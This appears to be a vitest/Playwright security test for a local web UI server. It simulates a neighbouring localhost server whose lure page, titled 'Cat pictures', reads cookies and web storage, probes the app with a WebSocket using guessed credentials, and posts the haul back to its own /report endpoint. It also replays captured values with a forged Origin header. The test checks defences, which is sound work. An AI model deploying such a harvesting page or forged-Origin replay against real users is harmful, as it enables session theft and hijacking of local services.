// Another user of the machine runs a server on a localhost port of their own and gets the phone's
// user to load a page from it in the same browser that has the phone's screens open. That server
// records every request it receives, and its page tries what a page can (cookies, storage, a
// request and a WebSocket to the phone). Nothing it gathers opens the phone, even replayed from
// Node with a forged Origin; and the address the phone printed, once used, opens nothing again.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { createServer, type IncomingHttpHeaders, type Server } from 'node:http';
import { fileURLToPath } from 'node:url';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import WebSocket from 'ws';
import { startUiServer, type UiServer } from '../src/ui-server/uiServer.js';
import { FakePort } from '../test/ui-server/fakePort.js';
import { launchChromium } from './helpers/browser.js';
import { ViewMirror } from './helpers/viewMirror.js';

const WEB_ROOT = fileURLToPath(new URL('../web/dist/', import.meta.url));
const DENIED_TEXT = 'Open the address the app printed.';

interface Recorded {
  method: string;
  url: string;
  headers: IncomingHttpHeaders;
  body: string;
}

/** The neighbour's server: every request is kept; its page probes the phone and reports back. */
async function startHostileServer(phonePort: number): Promise<{ server: Server; port: number; seen: Recorded[] }> {
  const seen: Recorded[] = [];
  const page = `<!doctype html><title>Cat pictures</title><script>
(async () => {
  const phone = 'localhost:${phonePort}';
  const out = { cookie: document.cookie, session: JSON.stringify(sessionStorage), local: JSON.stringify(localStorage) };
  try { await fetch('http://' + phone + '/', { mode: 'no-cors', credentials: 'include' }); out.fetch = 'sent'; }
  catch (e) { out.fetch = String(e); }
  out.ws = await new Promise((resolve) => {
    const got = [];
    const ws = new WebSocket('ws://' + phone + '/ws');
    ws.onopen = () => ws.send(JSON.stringify({ auth: document.cookie || 'guess' }));
    ws.onmessage = (e) => got.push(String(e.data));
    ws.onclose = (e) => resolve({ code: e.code, got });
  });
  await fetch('/report', { method: 'POST', body: JSON.stringify(out) });
  document.title = 'reported';
})();
</script>`;
  const server = createServer((req, res) => {
    let body = '';
    req.on('data', (c: Buffer) => (body += c.toString()));
    req.on('end', () => {
      seen.push({ method: req.method ?? '', url: req.url ?? '', headers: req.headers, body });
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
      res.end(req.url === '/' ? page : '');
    });
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const address = server.address();
  if (address === null || typeof address === 'string') throw new Error('no port');
  return { server, port: address.port, seen };
}

/** What a socket of Node's, with a forged Origin and whatever cookie it has, gets from the phone. */
function tryToOpen(phonePort: number, cookie: string | undefined, credential: string): Promise<string[]> {
  return new Promise((resolve) => {
    const got: string[] = [];
    const ws = new WebSocket(`ws://127.0.0.1:${phonePort}/ws`, {
      headers: {
        host: `localhost:${phonePort}`,
        origin: `http://localhost:${phonePort}`,
        ...(cookie ? { cookie } : {}),
      },
    });
    ws.on('open', () => ws.send(JSON.stringify({ auth: credential })));
    ws.on('message', (data) => {
      got.push((JSON.parse(data.toString()) as { t: string }).t);
      ws.close();
    });
    ws.on('close', () => resolve(got));
    ws.on('error', () => resolve(got));
  });
}

let port: FakePort;
let phone: UiServer;
let hostile: Awaited<ReturnType<typeof startHostileServer>>;
let browser: Browser;

beforeAll(async () => {
  port = new FakePort();
  phone = await startUiServer({ port, webRoot: WEB_ROOT });
  hostile = await startHostileServer(phone.port);
  browser = await launchChromium(['--disable-quic']);
});

afterAll(async () => {
  await browser?.close();
  await phone?.close();
  await new Promise((r) => hostile?.server.close(r));
});

async function phonePage(context: BrowserContext): Promise<{ page: Page; view: ViewMirror; sockets: () => number }> {
  const page = await context.newPage();
  const view = new ViewMirror(page);
  let sockets = 0;
  page.on('websocket', () => (sockets += 1));
  return { page, view, sockets: () => sockets };
}

describe('a neighbour on another localhost port', () => {
  it('learns nothing from the victim’s browser that opens the phone, and the used address opens nothing', async () => {
    const victim = await browser.newContext({ viewport: { width: 390, height: 844 } });
    const tab = await phonePage(victim);
    await tab.page.goto(phone.url);
    await tab.page.getByRole('main', { name: 'Set up' }).waitFor();
    expect(tab.view.now()).toEqual(port.state);
    // The address bar no longer holds the token.
    expect(new URL(tab.page.url()).hash).toBe('');
    const tabSecret = await tab.page.evaluate(() => Object.values(sessionStorage).join(' '));
    const launch = new URLSearchParams(new URL(phone.url).hash.slice(1)).get('token')!;

    // The victim follows a link to the neighbour's page, in the same browser.
    const lure = await victim.newPage();
    await lure.goto(`http://localhost:${hostile.port}/`);
    await lure.waitForFunction(() => document.title === 'reported');
    const report = hostile.seen.find((r) => r.url === '/report')!;
    const probe = JSON.parse(report.body) as { cookie: string; ws: { got: string[] } };
    expect(probe.ws.got).toEqual([]);

    const material = JSON.stringify(hostile.seen);
    // Everything it recorded, replayed from Node as a tab's first message, cookies and all.
    const words = new Set(material.split(/[^A-Za-z0-9_-]+/).filter((w) => w.length >= 16));
    words.add(probe.cookie);
    const cookies = hostile.seen.map((r) => r.headers.cookie).filter((c): c is string => c !== undefined);
    for (const cookie of [undefined, ...new Set(cookies)]) {
      for (const word of words) {
        expect(await tryToOpen(phone.port, cookie, word), `${cookie ?? 'no cookie'} / ${word}`).not.toContain('state');
      }
    }
    // Nor does any of it hold the tab's credentials.
    expect(material).not.toContain(launch);
    for (const secret of tabSecret.split(' ').filter(Boolean)) expect(material).not.toContain(secret);

    // The victim's own tab goes on, and a reload keeps it open.
    port.update((s) => ({ ...s, profileName: 'Ada' }));
    await expect.poll(() => tab.view.state?.profileName).toBe('Ada');
    await tab.page.reload();
    await tab.page.getByRole('main', { name: 'Set up' }).waitFor();
    port.update((s) => ({ ...s, profileName: 'Grace' }));
    await expect.poll(() => tab.view.state?.profileName).toBe('Grace');

    // The printed address, opened again elsewhere (it sits in the victim's history and terminal).
    const thief = await browser.newContext({ viewport: { width: 390, height: 844 } });
    await thief.clock.install();
    const replay = await phonePage(thief);
    await replay.page.goto(phone.url);
    await replay.page.getByText(DENIED_TEXT).waitFor();
    // No reconnect loop: a minute of the page's timers opens no second socket.
    await replay.page.clock.runFor(60_000);
    expect(replay.sockets()).toBe(1);
    expect(replay.view.state).toBeNull();
    expect(replay.view.received.filter((f) => !f.startsWith('{"t":"error"'))).toEqual([]);
    await thief.close();
    await victim.close();
  });
});
